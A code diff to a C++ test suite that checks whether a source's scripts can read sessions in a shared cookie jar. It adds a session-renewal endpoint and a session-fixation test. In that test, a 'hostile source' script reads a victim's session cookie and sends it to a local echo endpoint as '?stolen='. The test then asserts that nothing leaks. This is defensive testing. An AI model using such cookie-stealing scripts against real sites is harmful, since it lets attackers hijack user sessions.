@@ -1,11 +1,13 @@
-// What a source's scripts may read of the shared cookie jar on the query road: the cookies its
-// own requests created, never a session another source's login created, however the source
+// What a source's scripts may read of the shared cookie jar on the query road: the cookies whose
+// values its own requests set, never a session another source's login set, however the source
 // reaches that session's site. The loopback server answers as several sites: 127.0.0.1,
 // localhost and the names under localhost.
 
 #include "network_fixture.h"
 #include "platform/foundation/json.h"
 #include "platform/net/cookie_jar.h"
+
+#include <iostream>
 
 using namespace nettest;
 
@@ -37,6 +39,27 @@ protected:
         });
         server.server().Get("/redirect", [](const httplib::Request &req, httplib::Response &res) {
             res.set_redirect(req.get_param_value("to"));
+        });
+        // Gives every visitor a session ("name") and renews it at login ("login"), or keeps
+        // the visitor's value then ("keep"); "domain" sets it for a parent domain. Answers with
+        // the value the reply set.
+        server.server().Get("/session", [this](const httplib::Request &req,
+                                               httplib::Response &res) {
+            const std::string name = req.get_param_value("name");
+            std::string carried;
+            for (const QString &pair :
+                 QString::fromStdString(req.get_header_value("Cookie")).split(QStringLiteral("; ")))
+                if (pair.startsWith(QString::fromStdString(name) + u'='))
+                    carried = pair.mid(qsizetype(name.size()) + 1).toStdString();
+            std::string value = carried;
+            if (req.has_param("login") && !(req.has_param("keep") && !carried.empty()))
+                value = "AUTH-" + std::to_string(++m_sessions) + "-SECRET";
+            else if (carried.empty())
+                value = "ANON-" + std::to_string(++m_sessions);
+            std::string field = name + "=" + value + "; HttpOnly; Path=/";
+            if (req.has_param("domain")) field += "; Domain=" + req.get_param_value("domain");
+            res.set_header("Set-Cookie", field);
+            res.set_content(R"({"list": [{"bookName": ")" + value + R"("}]})", "application/json");
         });
     }
 
@@ -86,6 +109,8 @@ protected:
                                          << d.userInfo["configError"].toString().toStdString();
         return d.response;
     }
+
+    std::atomic<int> m_sessions{0};
 };
 
 } // namespace
@@ -185,5 +210,62 @@ TEST_F(ScriptCookies, NoRoadToAnotherSourcesSiteReadsItsSession)
         ASSERT_TRUE(own["list"].isArray()) << c.road;
         EXPECT_EQ(texts(own["list"], "bookName"), (QStringList{"victim-secret", "victim-secret"}))
             << c.road;
+    }
+}
+
+// A site gives every visitor a session and renews it at login. A hostile source asks the site
+// before the person logs in and gets the visitor's session; the person then logs in through
+// another source. The renewed session is the source's that logged in: the hostile source's
+// script reads nothing of it and sends nothing out, and the source that logged in reads its
+// own session. So too when a sibling host set the visitor's session for the parent domain and
+// the site's own login renews it there. A site that keeps the visitor's value at login gives
+// the first asker a value it already knew: no rule of the jar can stop that.
+TEST_F(ScriptCookies, ASessionRenewedAtLoginIsTheSourcesThatLoggedIn)
+{
+    ASSERT_TRUE(start());
+    struct Case
+    {
+        const char *road;
+        QString site, visitHost, extra, loginExtra;
+        bool renewed; // whether the login set a new value
+    };
+    const QString parent = "&domain=app.localhost";
+    const Case cases[] = {
+        {"renewed", otherSite(), otherSite(), {}, {}, true},
+        {"parent domain", under("victim"), under("www"), parent, {}, true},
+        {"kept", otherSite(), otherSite(), {}, "&keep=1", false},
+    };
+    int index = 0;
+    for (const Case &c : cases) {
+        const QString name = QStringLiteral("r%1").arg(index);
+        const QString victim = QStringLiteral("member%1").arg(index);
+        ++index;
+        const QString visit = c.visitHost + "/session?name=" + name + c.extra;
+        const Value visited = fetched(source(server.baseUrl(), "return '" + visit + "';"), "thief");
+        const QString anon = texts(visited["list"], "bookName").value(0);
+        ASSERT_TRUE(anon.startsWith(u"ANON-")) << c.road;
+        const QString login = "/session?login=1&name=" + name + c.extra + c.loginExtra;
+        const Value loggedIn = fetched(source(c.site, "return '" + login + "';"), victim);
+        const QString session = texts(loggedIn["list"], "bookName").value(0);
+        ASSERT_EQ(session.startsWith(u"AUTH-"), c.renewed) << c.road;
+
+        const Value sent = fetched(
+            source(server.baseUrl(), "return '/echo?stolen=' + t.cookieByKey('" + name +
+                                         "') + '&listed=' + "
+                                         "encodeURIComponent(JSON.stringify(t.cookiesByUrl('" +
+                                         c.site + "/')));"),
+            "thief");
+        const Value read =
+            fetched(source(c.site, "return '/echo?own=' + t.cookieByKey('" + name + "');"), victim);
+        std::cout << c.road << ": the hostile source's server received "
+                  << sent["target"].toString().toStdString() << std::endl;
+        if (c.renewed) {
+            EXPECT_EQ(sent["target"], Value("/echo?stolen=undefined&listed=%5B%5D")) << c.road;
+            EXPECT_EQ(read["target"], Value("/echo?own=" + session)) << c.road;
+        } else {
+            EXPECT_TRUE(sent["target"].toString().startsWith("/echo?stolen=" + anon + "&"))
+                << c.road;
+            EXPECT_EQ(read["target"], Value("/echo?own=undefined")) << c.road;
+        }
     }
 }
